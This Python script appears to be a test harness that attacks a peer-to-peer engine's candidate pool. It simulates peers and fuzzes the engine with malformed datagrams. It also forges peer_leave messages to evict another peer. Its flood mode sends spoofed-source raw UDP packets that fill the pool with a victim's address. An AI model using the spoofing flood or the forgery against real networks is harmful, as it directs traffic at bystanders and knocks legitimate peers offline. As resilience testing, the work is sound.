#!/usr/bin/python3
"""Python peers and a crafter of datagrams against an engine's candidate pool.

  pool_crafter.py peers --target IP:PORT --rid HEX --host IP --log FILE
      Two peers K and J (ids 4B.. and 4A..), each on its own port of --host: both greet the target,
      then announce the rid to it every 3 s. Prints "K <port>" and "J <port>", logs every datagram
      they receive as JSON lines {"t", "peer", "from", "message"}, and reads commands on stdin:
      "find K" (K sends find_peers for the rid from its own socket), "hello K" or "hello J" (a
      greeting that asks for an answer), "leave K" (K sends peer_leave and goes quiet); it ends
      when stdin closes.
  pool_crafter.py flood --target IP:PORT --victim IP:PORT [--spoof IP:PORT]
      200 peer_introduce within 1 s, each a fresh id with its observed and three listed addresses
      set to the victim; with --spoof, from a raw socket with that source address and port.
  pool_crafter.py forge --target IP:PORT --rid HEX --host IP --k-port N
      find_peers for the rid naming K, then peer_leave naming K, from the crafter's own port.
  pool_crafter.py malformed --target IP:PORT
      Every pool message cut at each shorter length, and with count bytes of 0xFF.
Each command but peers prints "sent <n>" and exits."""
import argparse
import json
import os
import socket
import struct
import sys
import threading
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "..", "testing"))
import peer_wire as wire  # noqa: E402

K_ID, J_ID = bytes([0x4B]) * 16, bytes([0x4A]) * 16


def endpoint(text):
    ip, port = text.rsplit(":", 1)
    return ip, int(port)


def peers(args):
    target, rid = endpoint(args.target), bytes.fromhex(args.rid)
    log = open(args.log, "a", buffering=1)
    lock = threading.Lock()
    ends = {"K": wire.Endpoint(args.host, 0), "J": wire.Endpoint(args.host, 0)}
    ids = {"K": K_ID, "J": J_ID}
    info = {n: wire.peer_info(ids[n], [(args.host, e.port)]) for n, e in ends.items()}
    quiet = set()
    stop = threading.Event()

    def receive(name):
        e = ends[name]
        while not stop.is_set():
            got = e.receive(0.2)
            if got is None:
                continue
            data, source = got
            try:
                m = wire.loggable(wire.decode(data))
            except ValueError as err:
                m = {"error": str(err)}
            with lock:
                log.write(json.dumps({"t": time.time(), "peer": name, "from": "%s:%d" % source,
                                      "message": m}) + "\n")

    def announce():
        while not stop.wait(3.0):
            for n, e in ends.items():
                if n not in quiet:
                    e.send(wire.resource_announce(rid, info[n]), target)

    for n in ends:
        threading.Thread(target=receive, args=(n,), daemon=True).start()
        print("%s %d" % (n, ends[n].port), flush=True)
    for n, e in ends.items():
        e.send(wire.peer_hello(False, info[n]), target)
        e.send(wire.resource_announce(rid, info[n]), target)
    threading.Thread(target=announce, daemon=True).start()
    for line in sys.stdin:
        words = line.split()
        if words == ["find", "K"]:
            ends["K"].send(wire.find_peers(rid, info["K"]), target)
        elif len(words) == 2 and words[0] == "hello" and words[1] in ends:
            ends[words[1]].send(wire.peer_hello(False, info[words[1]]), target)
        elif words == ["leave", "K"]:
            quiet.add("K")
            ends["K"].send(wire.peer_leave(K_ID), target)
        print("done " + line.strip(), flush=True)
    stop.set()


def raw_udp(source, destination, payload):
    """An IPv4/UDP datagram with the given source, checksum 0 (none)."""
    udp = struct.pack("!HHHH", source[1], destination[1], 8 + len(payload), 0) + payload
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                         socket.inet_aton(source[0]), socket.inet_aton(destination[0]))
    return header + udp


def flood(args):
    target, victim = endpoint(args.target), endpoint(args.victim)
    if args.spoof:
        raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
        spoof = endpoint(args.spoof)
        send = lambda d: raw.sendto(raw_udp(spoof, target, d), (target[0], 0))  # noqa: E731
    else:
        e = wire.Endpoint("0.0.0.0", 0)
        send = lambda d: e.send(d, target)  # noqa: E731
    base = int(time.time() * 1000) & 0xFFFFFF
    for i in range(200):
        node = struct.pack("<I", (base << 8 | i) & 0xFFFFFFFF or 1) + bytes([0x66]) * 12
        send(wire.peer_introduce(wire.peer_info(node, [victim] * 3, observed=victim)))
        time.sleep(0.004)
    print("sent 200", flush=True)


def forge(args):
    target, rid = endpoint(args.target), bytes.fromhex(args.rid)
    e = wire.Endpoint("0.0.0.0", 0)
    k = wire.peer_info(K_ID, [(args.host, args.k_port)])
    e.send(wire.find_peers(rid, k), target)
    time.sleep(0.5)
    e.send(wire.peer_leave(K_ID), target)
    print("sent 2", flush=True)


def malformed(args):
    target = endpoint(args.target)
    rid, node = bytes(range(16)), bytes([0x5A]) * 16
    info = wire.peer_info(node, [("10.77.0.99", 4444)] * 3, observed=("10.77.0.99", 4444))
    whole = [wire.find_peers(rid, info), wire.peer_list([info] * 3),
             wire.query_resource(rid, info, 1, 0), wire.resource_reply(rid, True, info, 1),
             wire.peer_leave(node), wire.peer_introduce(info), wire.peer_hello(False, info),
             wire.lan_hello(info), wire.resource_announce(rid, info)]
    batch = []
    for d in whole:
        batch += [d[:n] for n in range(1, len(d))]
    # Count bytes of 0xFF: the address count of a peer_info, the entry count of a list.
    batch.append(wire.peer_introduce(info[:24] + b"\xff" + info[25:]))
    batch.append(wire.peer_hello(False, info[:24] + b"\xff" + info[25:]))
    batch.append(wire.peer_list([info] * 3, count=0xFF))
    e = wire.Endpoint("0.0.0.0", 0)
    for i, d in enumerate(batch):
        e.send(d, target)
        if i % 50 == 0:
            time.sleep(0.01)
    print("sent %d" % len(batch), flush=True)


def main():
    p = argparse.ArgumentParser()
    sub = p.add_subparsers(dest="command", required=True)
    s = sub.add_parser("peers")
    s.add_argument("--target", required=True)
    s.add_argument("--rid", required=True)
    s.add_argument("--host", required=True)
    s.add_argument("--log", required=True)
    s = sub.add_parser("flood")
    s.add_argument("--target", required=True)
    s.add_argument("--victim", required=True)
    s.add_argument("--spoof", default="")
    s = sub.add_parser("forge")
    s.add_argument("--target", required=True)
    s.add_argument("--rid", required=True)
    s.add_argument("--host", required=True)
    s.add_argument("--k-port", type=int, required=True)
    s = sub.add_parser("malformed")
    s.add_argument("--target", required=True)
    args = p.parse_args()
    {"peers": peers, "flood": flood, "forge": forge,
     "malformed": malformed}[args.command](args)


if __name__ == "__main__":
    main()
